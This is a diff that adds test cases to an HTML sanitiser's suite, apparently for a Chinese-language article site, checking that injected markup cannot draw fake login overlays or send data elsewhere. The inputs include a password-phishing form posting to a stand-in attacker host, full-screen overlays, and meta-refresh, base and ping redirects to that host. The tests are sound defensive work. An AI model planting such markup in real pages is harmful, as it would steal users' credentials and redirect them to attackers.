@@ -35,6 +35,21 @@ describe('sanitizeHtml', () => {
     expect(sanitizeHtml(input)).toBe(expected);
   });
 
+  // An article must not draw a fake sign-in over the page, nor post what is typed elsewhere.
+  it.each([
+    ['<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><button>登录</button></form>', '<p>请重新登录</p>'],
+    ['<p>正文</p><input type="text" value="手机号" autofocus><textarea>密码</textarea><select><option>x</option></select>', '<p>正文</p>'],
+    ['<div style="position:fixed;inset:0;z-index:99999;background:#fff">假登录</div>', '<div>假登录</div>'],
+    ['<div class="van-overlay van-popup van-popup--center" id="app">遮罩</div>', '<div>遮罩</div>'],
+    ['<a href="/x" target="_top" ping="https://evil.example">链接</a>', '<a href="/x" rel="noopener noreferrer nofollow">链接</a>'],
+    ['<label for="pw">密码</label><fieldset><legend>登录</legend>内容</fieldset><datalist><option>选项</option></datalist>', '密码登录内容'],
+    ['<dialog open>对话框</dialog><div popover>弹层</div><details open><summary>摘要</summary>细节</details>', '<div>弹层</div>摘要细节'],
+    ['<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><p>正文</p>', '<p>正文</p>'],
+    ['<img src="/a.png" style="position:fixed;top:0;width:100vw;height:100vh" usemap="#m"><map name="m"><area href="https://evil.example" shape="default"></map>', '<img src="/a.png" />'],
+  ])('draws nothing over the page: %s', (input, expected) => {
+    expect(sanitizeHtml(input)).toBe(expected);
+  });
+
   it('keeps ordinary article markup as it is', () => {
     const markup =
       '<h3>标题</h3><p>第一段 <strong>重点</strong></p><ul><li>一</li><li>二</li></ul><p><img src="/seed/articles/a.png" alt="图"></p>' +
